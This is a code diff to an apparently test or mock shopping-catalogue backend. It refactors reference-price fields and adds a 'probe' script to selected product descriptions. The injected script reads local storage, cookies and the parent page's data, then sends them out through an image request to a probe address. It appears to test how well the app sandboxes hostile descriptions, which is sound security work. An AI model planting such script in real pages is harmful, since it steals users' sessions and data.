@@ -2,11 +2,11 @@
 // items, the detail record and the stock answer. Without terms (signed out)
 // every price is the list price and nothing is hidden or restricted.
 import { brandOf, type Catalogue, familyOf, type Sku } from './model';
+import { DESCRIPTION_PROBES } from './seeded';
 import type { CustomerTerms } from './terms';
 
 export const GALLERY = ['detail/guarantee.png', 'detail/delivery.png'];
 export const DESCRIPTION_BANNER = 'detail/service.png';
-const REFERENCE_SHOP = 'https://shop.example.com/item';
 
 export function contractPriceOf(sku: Sku, terms?: CustomerTerms): number | undefined {
   return terms?.prices[sku.skuNo];
@@ -98,13 +98,43 @@ export interface DetailContext {
   isFavourite: boolean;
   /** Absolute address of a picture, for the description page that the phone renders itself. */
   imageUrl(path: string): string;
+  /** Absolute address where a probing description reports what it could read. */
+  probeUrl: string;
+}
+
+/**
+ * Reads what a hostile description would want (the storage and cookies of
+ * its own page and of the page around it, a message bridge) and sends the
+ * findings as the query of a picture request, the one channel a sandboxed
+ * frame keeps.
+ */
+function probeScript(probeUrl: string): string {
+  return `<script>(function(){var found={};
+function attempt(name,read){try{found[name]=read();}catch(e){found[name]='blocked';}}
+attempt('ownStorage',function(){return JSON.stringify(window.localStorage);});
+attempt('ownCookie',function(){return document.cookie;});
+attempt('appStorage',function(){return JSON.stringify(window.parent.localStorage);});
+attempt('appCookie',function(){return window.parent.document.cookie;});
+attempt('bridge',function(){return typeof window.ReactNativeWebView;});
+new Image().src=${JSON.stringify(`${probeUrl}?found=`)}+encodeURIComponent(JSON.stringify(found));
+})();</script>`;
+}
+
+function descriptionOf(sku: Sku, text: string, context: DetailContext): string {
+  const { imageUrl } = context;
+  return [
+    `<p>${text}</p>`,
+    `<p><img src="${imageUrl(sku.picture)}" alt=""></p>`,
+    `<p><img src="${imageUrl(DESCRIPTION_BANNER)}" alt=""></p>`,
+    ...(DESCRIPTION_PROBES.includes(sku.skuNo) ? [probeScript(context.probeUrl)] : []),
+  ].join('');
 }
 
 export function detailRecord(catalogue: Catalogue, sku: Sku, context: DetailContext) {
-  const { terms, imageUrl } = context;
+  const { terms } = context;
   const family = familyOf(catalogue, sku);
   const brand = brandOf(catalogue, sku);
-  const hasReference = sku.referencePrice > 0 || sku.referenceDiscount > 0;
+  const { reference } = sku;
   const defined = definedStockOf(sku, terms);
   const inStock = !isOutOfStock(sku, terms);
 
@@ -164,19 +194,15 @@ export function detailRecord(catalogue: Catalogue, sku: Sku, context: DetailCont
       ...(group.categoryName ? { categoryName: group.categoryName } : {}),
       attrValues: group.rows.map((row) => ({
         attrShowName: row.name,
-        attrValues: [{ valueName: row.value }],
+        attrValues: row.value === undefined ? [] : [{ valueName: row.value }],
       })),
     })),
-    productDesc: [
-      `<p>${family.description}</p>`,
-      `<p><img src="${imageUrl(sku.picture)}" alt=""></p>`,
-      `<p><img src="${imageUrl(DESCRIPTION_BANNER)}" alt=""></p>`,
-    ].join(''),
-    isShowJDPrice: flag(sku.referencePrice > 0),
-    jingDongPrice: sku.referencePrice,
-    isShowJDDiscount: flag(sku.referenceDiscount > 0),
-    jingDongDiscount: sku.referenceDiscount,
-    isShowJDLink: flag(hasReference),
-    jingDongLink: hasReference ? `${REFERENCE_SHOP}/${sku.skuNo}.html` : '',
+    productDesc: descriptionOf(sku, family.description, context),
+    isShowJDPrice: flag(reference.showPrice),
+    jingDongPrice: reference.price,
+    isShowJDDiscount: flag(reference.showDiscount),
+    jingDongDiscount: reference.discount,
+    isShowJDLink: flag(reference.showLink),
+    jingDongLink: reference.link,
   };
 }
